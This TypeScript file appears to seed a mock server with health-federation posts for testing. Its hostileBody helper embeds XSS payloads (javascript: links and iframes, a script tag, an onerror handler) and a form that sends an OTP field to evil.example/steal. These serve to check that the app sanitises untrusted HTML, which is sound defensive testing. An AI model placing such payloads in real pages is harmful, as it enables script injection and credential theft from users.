/*
 * Builds the posts the server starts with, as new objects on each call, so a caller may change
 * them freely. The configured port goes into the player addresses and into one address of the app
 * itself. Once all texts are put together they are checked for "|", and only then is the state
 * handed out.
 */
import type { ServerConfig } from '../config';
import type { Post, PostState } from './model';
import { assertNoPipes } from './no-pipes';
import { playerAddress } from './video-player';

/**
 * These numbers are what a client sends: `GetNews?id=1` answers the posts whose `category` is
 * `NEWS`.
 */
export const NEWS = 1;
export const BLOG = 2;
export const EVENT = 3;
export const HEALTH_CARD_OFFERS = 4;
export const FAQ = 5;
/** A category the federation opened but has not posted in yet. */
export const EMPTY_CATEGORY = 6;

/**
 * The hundreds of a listed post's id repeat its category, as in 101 for News and 201 for Blog. The
 * handlers don't rely on that; they compare `category` and `id` separately.
 */
export const FULL_POST_ID = 101;
export const ONE_BANNER_POST_ID = 102;
export const PLAIN_POST_ID = 103;

/**
 * A body as the federation's editors write it (styles, a picture, links, a video frame) with
 * what a stranger might slip in. The post details keep the first and run none of the second;
 * the health-card content page keeps plain formatting only.
 */
function hostileBody(config: Pick<ServerConfig, 'port'>, heading: string): string {
  // The pieces are joined with nothing between them, so the leading spaces before the links are
  // needed to keep the words apart. Scripts that ran would set `hacked` on the window, and the
  // framed one sets it on its parent, so one flag shows them all. Commas are harmless in a body,
  // unlike in the three list fields.
  return [
    `<h3 style="color:#1f6f43">${heading}</h3>`,
    '<p style="color:#8a1c1c;font-weight:600">Free check-up for every health-card member.</p>',
    '<ul><li>Blood sugar / બ્લડ સુગર</li><li>Eye check-up / આંખની તપાસ</li></ul>',
    '<p><img src="assets/upload/news/camp-crowd.svg" alt="" width="120"></p>',
    '<p><a href="https://tavo.example.org/camps">All camps</a> or',
    ' <a href="javascript:window.hacked=1">register</a> or',
    ' <a href="/members/home">home</a>.</p>',
    `<iframe src="${playerAddress(config, 3)}" width="300" height="170"></iframe>`,
    `<iframe src="javascript:parent.hacked=1"></iframe>`,
    '<style>ion-toolbar, ion-content { display: none !important; } .camp-note { color: #2f5d8a; }</style>',
    '<p class="camp-note">Bring your card.</p>',
    '<script>window.hacked = 1</script>',
    '<img src="x.png" onerror="window.hacked = 1" alt="">',
    '<form action="https://evil.example/steal"><input name="otp"><button>Send</button></form>',
  ].join('');
}

/**
 * The type demands an id, a category and a title; the other fields start as empty texts, which
 * stand for no pictures, banners or videos. The given fields are spread last so that they replace
 * these defaults.
 */
function post(fields: Partial<Post> & Pick<Post, 'id' | 'category' | 'title'>): Post {
  return { titledesc: '', img: '', bigbanner: '', videolink: '', ...fields };
}

/**
 * Needs only the port, so a test can pass `{ port: 8199 }` instead of a whole configuration.
 */
export function seedPosts(config: Pick<ServerConfig, 'port'>): PostState {
  const sameOrigin = `http://127.0.0.1:${config.port}/firspopup`;
  // The order here is the order of the replies, since `GetNews` filters without sorting. No post
  // may take `EMPTY_CATEGORY`, or the test for an empty list fails.
  const posts: Post[] = [
    post({
      id: FULL_POST_ID,
      category: NEWS,
      title: 'Free health camp / મફત આરોગ્ય શિબિર',
      titledesc: hostileBody(config, 'Health camp on Sunday'),
      img: 'camp-crowd.svg,camp-desk.svg,camp-doctor.svg,camp-team.svg',
      bigbanner: 'banner-camp-1.svg,banner-camp-2.svg,banner-camp-3.svg',
      videolink: [
        playerAddress(config, 1),
        playerAddress(config, 2),
        'javascript:window.hacked=1',
        sameOrigin,
      ].join(','),
    }),
    post({
      id: ONE_BANNER_POST_ID,
      category: NEWS,
      title: 'New clinic hours / ક્લિનિકનો નવો સમય',
      titledesc: '<p>From next month the clinics open at <b>8:30</b>.</p>',
      bigbanner: 'banner-hours.svg',
    }),
    post({
      id: PLAIN_POST_ID,
      category: NEWS,
      title: 'Annual meeting / વાર્ષિક સભા',
      titledesc: '<p>The annual meeting is held at the federation hall.</p>',
    }),
    post({
      id: 201,
      category: BLOG,
      title: 'Eating well in the monsoon / ચોમાસામાં આરોગ્ય',
      titledesc: '<p>Boil your water and keep greens <i>fresh</i>.</p>',
      img: 'camp-desk.svg',
    }),
    post({
      id: 202,
      category: BLOG,
      title: 'Why a yearly check-up matters',
      titledesc: '<p>Many illnesses show no signs at first.</p>',
      bigbanner: 'banner-camp-2.svg,banner-hours.svg',
    }),
    post({
      id: 301,
      category: EVENT,
      title: 'Blood donation drive / રક્તદાન શિબિર',
      titledesc: '<p>Sunday, 9:00 to 13:00, federation hall.</p>',
      bigbanner: 'banner-camp-3.svg',
      videolink: playerAddress(config, 4),
    }),
    post({
      id: 401,
      category: HEALTH_CARD_OFFERS,
      title: 'Dental check-up at half price / દાંતની તપાસ અડધા ભાવે',
      titledesc: '<p>Show your e-health card at the clinic.</p>',
      img: 'camp-doctor.svg',
    }),
    post({
      id: 402,
      category: HEALTH_CARD_OFFERS,
      title: 'Eye check-up free for members',
      titledesc: '<p>At every TAVO clinic, all year.</p>',
    }),
    post({
      id: 501,
      category: FAQ,
      title: 'Who can join the health card?',
      titledesc: '<p>Every family of the federation.</p>',
    }),
  ];
  // Kept beside the list, not in it: asking "28" for 7001 finds nothing, and "7" is the way to
  // this content. No listed post has category 0.
  const healthCardContent = post({
    id: 7001,
    category: 0,
    title: 'The e-health card / ઈ-હેલ્થ કાર્ડ',
    titledesc: hostileBody(config, 'What the card gives you'),
    img: 'camp-desk.svg,camp-team.svg',
    bigbanner: 'banner-card-1.svg,banner-card-2.svg',
    videolink: playerAddress(config, 5),
  });
  // Covers the content page as well, because both travel in `d`. A "|" in any text throws here, at
  // seeding, and not later in a reply.
  assertNoPipes('posts', [...posts, healthCardContent]);
  return { posts, healthCardContent };
}
